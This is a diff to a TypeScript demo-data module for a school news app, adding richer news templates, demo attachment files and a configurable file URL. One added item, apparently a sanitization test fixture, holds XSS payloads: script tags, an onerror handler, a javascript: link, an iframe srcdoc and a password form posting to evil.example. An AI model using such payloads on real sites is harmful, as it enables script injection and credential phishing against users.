@@ -32,10 +32,17 @@ const templates: readonly NewsTemplate[] = [
     time: [6, 30],
     title: () => 'Thư mời họp phụ huynh học sinh giữa học kỳ',
     body: (p) =>
-      `<p>${p.school_name} trân trọng kính mời quý phụ huynh em <b>${p.full_name}</b>, lớp ${p.class_name}, tới dự buổi họp phụ huynh vào 8 giờ sáng Chủ nhật tuần này tại phòng học của lớp.</p><p>Nội dung: thông báo kết quả học tập giữa kỳ và kế hoạch học kỳ tới.</p>`,
+      `<p>${p.school_name} trân trọng kính mời quý phụ huynh em <b>${p.full_name}</b>, lớp ${p.class_name}, tới dự buổi họp phụ huynh vào 8 giờ sáng Chủ nhật tuần này tại phòng học của lớp.</p><p>Nội dung: thông báo kết quả học tập giữa kỳ và kế hoạch học kỳ tới.</p>` +
+      '<p><img src="https://cdn.kelm.example/news/pictures/hop-phu-huynh.jpg" alt="Phòng họp phụ huynh"></p>' +
+      '<table><tr><th>Giờ</th><th>Nội dung</th></tr><tr><td>8:00</td><td>Kết quả giữa kỳ</td></tr><tr><td>9:00</td><td>Kế hoạch học kỳ</td></tr></table>' +
+      '<p>Video giới thiệu: <iframe src="https://www.youtube.com/embed/oriva-demo" width="320" height="180" allowfullscreen></iframe></p>' +
+      '<p>Xem thêm tại <a href="https://truong.kelm.example/hop-phu-huynh">trang của trường</a> hoặc gọi <a href="tel:02438221234">02438221234</a>.</p>',
     summary: 'Họp phụ huynh vào 8 giờ sáng Chủ nhật tuần này',
     sender: (p) => p.school_name,
-    files: [{ name: 'Thu_moi_hop_PHHS.pdf', size: 182345 }],
+    files: [
+      { name: 'Thu_moi_hop_PHHS.pdf', size: undefined },
+      { name: 'anh/Anh_phong_hop.png', size: undefined },
+    ],
     read: false,
   },
   {
@@ -183,18 +190,95 @@ const templates: readonly NewsTemplate[] = [
     sender: (p) => p.school_name,
     read: true,
   },
+  {
+    // A sample of what a careless or hostile sender could put in a news item: the app must show
+    // its text and run none of it.
+    type: 1,
+    daysAgo: 36,
+    time: [13, 0],
+    title: () => 'Bản tin kiểm tra nội dung',
+    body: () =>
+      '<p id="hostile-text">Nội dung kiểm tra an toàn.</p><script>window.__pwned = 1</script>' +
+      '<img src="x" onerror="window.__pwned = 2"><a href="javascript:window.__pwned = 3">liên kết</a>' +
+      '<form action="https://evil.example/"><input name="mat_khau"><button>Gửi</button></form>' +
+      '<style>body { display: none }</style><iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>' +
+      '<svg><script>window.__pwned = 6</script></svg>',
+    sender: () => 'Ban quản trị hệ thống',
+    read: true,
+  },
+  ...Array.from(
+    { length: 6 },
+    (_, i): NewsTemplate => ({
+      type: 2 + (i % 4),
+      daysAgo: 40 + i * 4,
+      time: [9, 30],
+      title: () => `Bản tin tuần ${i + 1} của tháng trước`,
+      body: () => `<p>Tổng kết hoạt động tuần ${i + 1} của tháng trước.</p>`,
+      sender: (p) => p.school_name,
+      read: true,
+    }),
+  ),
 ];
+
+/** The demo attachments by name: what the file server sends, and how. */
+export const NEWS_FILES: Record<string, { type: string; bytes: () => Uint8Array; mode?: 'slow' | 'broken' }> =
+  {
+    'Thu_moi_hop_PHHS.pdf': { type: 'application/pdf', bytes: () => demoPdf('Thu moi hop phu huynh') },
+    'Anh_phong_hop.png': { type: 'image/png', bytes: () => demoPng() },
+    'Huong_dan_su_dung_Oriva.pdf': {
+      type: 'application/pdf',
+      bytes: () => padded(demoPdf('Huong dan su dung'), 600_000),
+      mode: 'slow',
+    },
+    'Lich_kiem_tra.xlsx': {
+      type: 'application/octet-stream',
+      bytes: () => padded(new Uint8Array(0), 24_576),
+    },
+    'Huong_dan_on_tap.docx': {
+      type: 'application/octet-stream',
+      bytes: () => padded(new Uint8Array(0), 80_000),
+      mode: 'broken',
+    },
+    'Cac_khoan_thu.pdf': { type: 'application/pdf', bytes: () => demoPdf('Cac khoan thu') },
+  };
+
+function demoPdf(text: string): Uint8Array {
+  const body = `%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 300 144]/Contents 4 0 R/Resources<</Font<</F1 5 0 R>>>>>>endobj\n4 0 obj<</Length 44>>stream\nBT /F1 18 Tf 20 70 Td (${text}) Tj ET\nendstream endobj\n5 0 obj<</Type/Font/Subtype/Type1/BaseFont/Helvetica>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n`;
+  return new TextEncoder().encode(body);
+}
+
+// A 1 x 1 blue picture.
+const PNG_BASE64 =
+  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==';
+
+function demoPng(): Uint8Array {
+  return Uint8Array.from(Buffer.from(PNG_BASE64, 'base64'));
+}
+
+/** The bytes followed by zeros up to `length`, for files of a believable size. */
+function padded(bytes: Uint8Array, length: number): Uint8Array {
+  const out = new Uint8Array(Math.max(length, bytes.length));
+  out.set(bytes);
+  return out;
+}
 
 function newsId(p: StudentResponse, i: number): string {
   return `e5a7c9b1-${p.pupil_id.slice(-4)}-4a6d-9c2e-${String(i + 1).padStart(12, '0')}`;
 }
 
-function fileUrl(id: string, name: string): string {
-  return `https://cdn.kelm.example/news/${id}/${name}`;
+/** Where the demo attachments are served: the gateway's own file path, or a stand-in host. */
+function fileUrl(base: string, id: string, name: string): string {
+  return `${base}/files/news/${id}/${name.split('/').map(encodeURIComponent).join('/')}`;
 }
 
+export const DEFAULT_FILE_BASE = 'https://cdn.kelm.example';
+
 /** The pupil's news, newest first, each marked read as the demo starts. */
-export function newsOf(p: StudentResponse, today: Date = simNow()): NotifyItem[] {
+export function newsOf(
+  p: StudentResponse,
+  today: Date = simNow(),
+  fileBase: string = DEFAULT_FILE_BASE,
+): NotifyItem[] {
   return templates.map((t, i): NotifyItem => {
     const id = newsId(p, i);
     const day = subDays(today, t.daysAgo);
@@ -202,7 +286,12 @@ export function newsOf(p: StudentResponse, today: Date = simNow()): NotifyItem[]
     // Never from the future, early in the morning.
     const sent = day > today ? subHours(today, 1) : day;
     const files = (t.files ?? []).map(
-      (f): FileElement => ({ file_name: f.name, file_size: f.size, file_url: fileUrl(id, f.name) }),
+      (f): FileElement => ({
+        file_name: f.name,
+        // Without a size of its own an attachment states the length it is served with.
+        file_size: f.size ?? NEWS_FILES[f.name.slice(f.name.lastIndexOf('/') + 1)]?.bytes().length ?? null,
+        file_url: fileUrl(fileBase, id, f.name),
+      }),
     );
     const single = files[0];
     return {
